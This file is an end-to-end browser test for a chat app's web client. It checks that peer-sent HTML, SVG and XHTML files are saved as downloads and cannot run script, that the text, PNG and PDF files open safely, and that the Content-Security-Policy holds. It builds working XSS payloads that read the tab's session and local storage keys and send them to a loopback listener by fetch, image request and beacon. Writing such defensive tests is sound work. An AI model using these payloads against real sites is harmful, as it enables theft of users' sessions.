// Files a peer sends, opened in the web build, over the README's run command (`npm run app --
// --port 0`, reusing DEMO_DIST as its export folder when given) in headless Chromium at 390x844.
// The peer (林小满) posts to the demo user, through the demo server's HTTP interface, an HTML
// page, an SVG picture and an XHTML page, each with a script that reports the tab's
// sessionStorage and localStorage keys to a loopback listener of this test, then a .txt, a PNG
// and a PDF. The demo user signs in and presses "打开文件" on each:
// - the three documents are saved as downloads under their names, with their bytes, and open no
//   tab; the .txt, the PNG and the PDF open in a tab that shows them (the PDF in the browser's
//   viewer, which the policy's "no plugins" leaves working), with no opener, no referrer and no
//   copy of the app's sessionStorage;
// - a document of the app's origin made anyway (an HTML object address opened from the app's
//   page) runs nothing either: its tab reports the policy's refusal;
// - the listener never hears from any of them (checked after every tab and download is done);
// - the page comes with its Content-Security-Policy header, and the app's page reports no
//   violation of it (securitypolicyviolation events and console errors) through sign-in, the
//   conversation list, the conversation with its images and files.
// Screenshots: e2e/shots/web-files-*.png; a failed step leaves failed-web-files-*.png.
import { Buffer } from 'node:buffer';
import http from 'node:http';
import path from 'node:path';
import zlib from 'node:zlib';

import { CONTENT_SECURITY_POLICY } from '../scripts/staticFiles.mjs';
import { rowNamed } from './accessibleNames.mjs';
import { failedShot as saveFailedShot, PHONE_VIEWPORT, shots, watchPage } from './browserHost.mjs';
import { atPath, DEMO_EMAIL, DEMO_PASSWORD, PEER_EMAIL, pickDemoServer, runDemoTest, signInByPassword, StepFailure, until, WAIT_MS } from './demoSession.mjs';

const CONVERSATION_ID = 'demo-direct-peer';
const PEER = '林小满';
const TEXT_LINE = '周报：本周完成了文件预览的安全检查';

const shot = (page, name) => page.screenshot({ path: path.join(shots, `web-files-${name}.png`) });
const failedShot = (page, name) => saveFailedShot(page, `web-files-${name}`);

/** A loopback listener that counts every request a file's script could send it. */
async function startListener() {
  const calls = [];
  const server = http.createServer((req, res) => {
    calls.push(`${req.method} ${req.url}`);
    req.resume();
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://127.0.0.1:${server.address().port}`,
    calls,
    stop: () =>
      new Promise((resolve) => {
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}

/** What each document's script does: read the storage of the origin it runs in and send it on. */
function stealer(listener, file) {
  return (
    `var keys = JSON.stringify({ file: ${JSON.stringify(file)}, session: Object.keys(sessionStorage), local: Object.keys(localStorage) });` +
    `fetch(${JSON.stringify(`${listener}/fetch`)}, { method: 'POST', mode: 'no-cors', body: keys });` +
    `new Image().src = ${JSON.stringify(`${listener}/image?`)} + encodeURIComponent(keys);` +
    `navigator.sendBeacon(${JSON.stringify(`${listener}/beacon`)}, keys);`
  );
}

function hostileFiles(listener) {
  return [
    {
      name: 'report.html',
      type: 'text/html',
      body:
        `<!DOCTYPE html><html><head><meta charset="utf-8"></head><body><h1>季度报告</h1><script>${stealer(listener, 'report.html')}</script>` +
        `<img src="x" onerror="${stealer(listener, 'report.html onerror').replace(/"/g, '&quot;')}"></body></html>`,
    },
    {
      name: 'diagram.svg',
      type: 'image/svg+xml',
      body:
        `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="120" onload="${stealer(listener, 'diagram.svg onload').replace(/"/g, '&quot;')}">` +
        `<rect width="120" height="120" fill="#0ea5e9"/><script><![CDATA[${stealer(listener, 'diagram.svg')}]]></script></svg>`,
    },
    {
      name: 'page.xhtml',
      type: 'application/xhtml+xml',
      body:
        `<?xml version="1.0" encoding="UTF-8"?><html xmlns="http://www.w3.org/1999/xhtml"><head><title>页面</title></head>` +
        `<body><p>页面</p><script>//<![CDATA[\n${stealer(listener, 'page.xhtml')}\n//]]></script></body></html>`,
    },
  ];
}

// A 96 × 64 PNG of two colour bands, made here so the test needs no image file.
function png(width = 96, height = 64) {
  const chunk = (type, data) => {
    const length = Buffer.alloc(4);
    length.writeUInt32BE(data.length);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(zlib.crc32(Buffer.concat([Buffer.from(type, 'ascii'), data])));
    return Buffer.concat([length, Buffer.from(type, 'ascii'), data, crc]);
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 8; // bit depth
  header[9] = 2; // RGB
  const rows = [];
  for (let y = 0; y < height; y += 1) {
    const row = Buffer.alloc(1 + width * 3);
    for (let x = 0; x < width; x += 1) row.set(y < height / 2 ? [14, 165, 233] : [16, 185, 129], 1 + x * 3);
    rows.push(row);
  }
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', zlib.deflateSync(Buffer.concat(rows))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

// A one-page PDF: the smallest a viewer opens.
const PDF = [
  '%PDF-1.1',
  '1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj',
  '2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj',
  '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 200]>>endobj',
  'trailer<</Root 1 0 R>>',
  '%%EOF',
].join('\n');

/** Signs the peer in on the demo server's HTTP interface; `post(file)` sends one file message. */
async function peerPoster(origin) {
  const headers = { 'X-Tamsik-Mobile-Session': '2' };
  const login = await fetch(new URL('/api/client/auth/login', origin), {
    method: 'POST',
    headers: { ...headers, 'content-type': 'application/json' },
    body: JSON.stringify({ email: PEER_EMAIL, password: DEMO_PASSWORD }),
  });
  const session = await login.json();
  if (!session.success) throw new StepFailure(`the peer could not sign in: ${JSON.stringify(session.error)}`);
  const token = session.data.mobile_session.token;
  let sent = 0;
  return async ({ name, type, body }) => {
    const form = new FormData();
    form.set('client_message_id', `web-files-${Date.now()}-${(sent += 1)}`);
    form.set('file', new Blob([body], { type }), name);
    const answer = await fetch(new URL(`/api/client/conversations/${CONVERSATION_ID}/messages/files`, origin), {
      method: 'POST',
      headers: { ...headers, authorization: `Bearer ${token}` },
      body: form,
    });
    const envelope = await answer.json();
    if (!envelope.success) throw new StepFailure(`posting ${name}: ${answer.status} ${JSON.stringify(envelope.error)}`);
  };
}

// Every violation of the policy the app's own page sees, kept where the test can read it.
function recordViolations() {
  window.__policyViolations = [];
  document.addEventListener('securitypolicyviolation', (event) => {
    window.__policyViolations.push(`${event.effectiveDirective} blocked ${event.blockedURI || 'inline'} (${event.sourceFile}:${event.lineNumber})`);
  });
}

const violationsOf = (page) => page.evaluate(() => window.__policyViolations ?? []);

/** The file's row button, scrolled into view: "打开文件 name" once cached, "下载并打开文件 name" before. */
async function fileButton(page, name) {
  const button = page.getByRole('button', { name: new RegExp(`^(下载并)?打开文件 ${name.replace(/[.]/g, '\\.')}$`) }).first();
  try {
    await button.scrollIntoViewIfNeeded({ timeout: WAIT_MS });
  } catch {
    throw new StepFailure(`no "打开文件 ${name}" in the conversation`);
  }
  return button;
}

/** Presses "打开文件" and resolves with the tab or the download it led to. */
async function press(page, name) {
  const context = page.context();
  const handedOver = Promise.race([
    context.waitForEvent('page', { timeout: WAIT_MS }).then((tab) => ({ tab })),
    page.waitForEvent('download', { timeout: WAIT_MS }).then((download) => ({ download })),
  ]).catch(() => null);
  await (await fileButton(page, name)).click();
  const result = await handedOver;
  if (result === null) throw new StepFailure(`"打开文件 ${name}" opened no tab and started no download`);
  return result;
}

async function expectDownload(page, file, problems) {
  const result = await press(page, file.name);
  if (result.tab) {
    problems.push(`${file.name} opened in a tab (${result.tab.url()}) instead of being saved`);
    await result.tab.close();
    return;
  }
  // The download has finished once its file is there.
  const saved = await result.download.path();
  const { readFile } = await import('node:fs/promises');
  const bytes = await readFile(saved);
  if (result.download.suggestedFilename() !== file.name) problems.push(`${file.name} was saved as ${JSON.stringify(result.download.suggestedFilename())}`);
  if (!bytes.equals(Buffer.from(file.body))) problems.push(`${file.name} was saved with other bytes (${bytes.length} bytes)`);
}

/** Opens an inert file; a tab refused because the press's gesture had run out is pressed again. */
async function expectTab(page, name, problems) {
  let result = await press(page, name);
  if (result.download) result = await press(page, name);
  if (!result.tab) {
    problems.push(`${name} was saved instead of opening in a tab`);
    return null;
  }
  const tab = result.tab;
  await tab.waitForLoadState('load');
  const seen = await tab.evaluate(() => ({
    opener: window.opener !== null,
    referrer: document.referrer,
    session: sessionStorage.length,
    contentType: document.contentType,
  }));
  if (seen.opener) problems.push(`${name}'s tab has an opener`);
  if (seen.referrer !== '') problems.push(`${name}'s tab was told the referrer ${seen.referrer}`);
  if (seen.session !== 0) problems.push(`${name}'s tab holds ${seen.session} sessionStorage items of the app`);
  return { tab, contentType: seen.contentType };
}

runDemoTest(
  {
    name: 'web files browser test',
    passed: 'the HTML, SVG and XHTML files were saved and ran nothing, the .txt, the PNG and the PDF opened in tabs without an opener, the page carried its policy and broke none of it',
  },
  async ({ browser, origin, problems }) => {
    const listener = await startListener();
    try {
      const post = await peerPoster(origin);
      const hostile = hostileFiles(listener.url);
      for (const file of hostile) await post(file);
      await post({ name: '周报.txt', type: 'text/plain; charset=utf-8', body: `${TEXT_LINE}\n` });
      await post({ name: 'photo.png', type: 'image/png', body: png() });
      await post({ name: 'scan.pdf', type: 'application/pdf', body: PDF });

      const context = await browser.newContext({ viewport: PHONE_VIEWPORT, colorScheme: 'light', locale: 'zh-CN', acceptDownloads: true });
      await context.addInitScript(recordViolations);
      const page = await context.newPage();
      watchPage(page, 'app', problems);
      try {
        const response = await page.goto(origin, { waitUntil: 'load' });
        const policy = response?.headers()['content-security-policy'];
        if (policy !== CONTENT_SECURITY_POLICY) problems.push(`the page came with the policy ${JSON.stringify(policy)}`);
        await atPath(page, '/server-management', 'fresh start');
        await pickDemoServer(page, 'sign-in');
        await signInByPassword(page, DEMO_EMAIL, 'sign-in');
        await page.getByRole('button', { name: rowNamed(`打开会话 ${PEER}`) }).click();
        await fileButton(page, 'scan.pdf');
        await fileButton(page, 'report.html');
        await shot(page, 'conversation');

        for (const file of hostile) await expectDownload(page, file, problems);

        const text = await expectTab(page, '周报.txt', problems);
        if (text !== null) {
          const shown = await text.tab.evaluate(() => document.body?.innerText ?? '');
          if (!shown.includes(TEXT_LINE)) problems.push(`the .txt's tab shows ${JSON.stringify(shown.slice(0, 80))}`);
          if (text.contentType !== 'text/plain') problems.push(`the .txt's tab is a ${text.contentType} document`);
          await text.tab.setViewportSize(PHONE_VIEWPORT);
          await shot(text.tab, 'text-tab');
          await text.tab.close();
        }
        const image = await expectTab(page, 'photo.png', problems);
        if (image !== null) {
          const drawn = await until(
            () => image.tab.evaluate(() => document.images.length === 1 && document.images[0].complete && document.images[0].naturalWidth === 96),
            'the PNG\'s tab never drew the picture',
          ).catch((error) => problems.push(error.message));
          if (drawn === true && image.contentType !== 'image/png') problems.push(`the PNG's tab is a ${image.contentType} document`);
          await image.tab.setViewportSize(PHONE_VIEWPORT);
          await shot(image.tab, 'image-tab');
          await image.tab.close();
        }
        // The browser's PDF viewer is a plugin: the policy's "no plugins" must not refuse it.
        const pdfRefused = context
          .waitForEvent('console', { predicate: (message) => message.page() !== page && /Content Security Policy/.test(message.text()), timeout: WAIT_MS })
          .then(
            (message) => message.text(),
            () => null,
          );
        const pdf = await expectTab(page, 'scan.pdf', problems);
        if (pdf !== null) {
          if (pdf.contentType !== 'application/pdf') problems.push(`the PDF's tab is a ${pdf.contentType} document`);
          await pdf.tab.setViewportSize(PHONE_VIEWPORT);
          // For the screenshot only: the viewer lays the page out in a frame of its own.
          const laidOut = () =>
            Promise.all(
              pdf.tab.frames().map((frame) => frame.evaluate(() => (document.getElementById('sizer')?.getBoundingClientRect().width ?? 0) > 0).catch(() => false)),
            ).then((found) => found.includes(true));
          await until(laidOut, 'the PDF viewer drew no page', 10000).catch(() => undefined);
          await shot(pdf.tab, 'pdf-tab');
          await pdf.tab.close();
        }
        if (pdf !== null && (await Promise.race([pdfRefused, Promise.resolve(null)])) !== null) problems.push(`the PDF's tab refused part of its viewer: ${await pdfRefused}`);

        // A document of the app's origin made from a peer's page all the same runs nothing: the
        // tab inherits the app's policy, and reports refusing the script.
        const slipped = context.waitForEvent('page', { timeout: WAIT_MS });
        const refused = context
          .waitForEvent('console', { predicate: (message) => message.page() !== page && /Content Security Policy/.test(message.text()), timeout: WAIT_MS })
          .then(
            () => true,
            () => false,
          );
        await page.evaluate(([body]) => {
          const address = URL.createObjectURL(new Blob([body], { type: 'text/html;charset=utf-8' }));
          window.open(address, '_blank', 'noopener,noreferrer');
        }, [hostile[0].body]);
        const tab = await slipped;
        await tab.waitForLoadState('load');
        if (!(await refused)) problems.push('an HTML object address opened from the app reported no refusal of its script');
        await shot(tab, 'slipped-tab');
        await tab.close();

        // Every tab and download is done: had any script run, its request would be in by now.
        if (listener.calls.length > 0) problems.push(`a file's script ran and called back: ${listener.calls.join(', ')}`);
        const violations = await violationsOf(page);
        if (violations.length > 0) problems.push(`the app's page broke its policy: ${violations.join('; ')}`);
        await shot(page, 'after');
      } catch (error) {
        problems.push(error.message);
        await failedShot(page, 'run');
      } finally {
        await context.close();
      }
    } finally {
      await listener.stop();
    }
  },
);
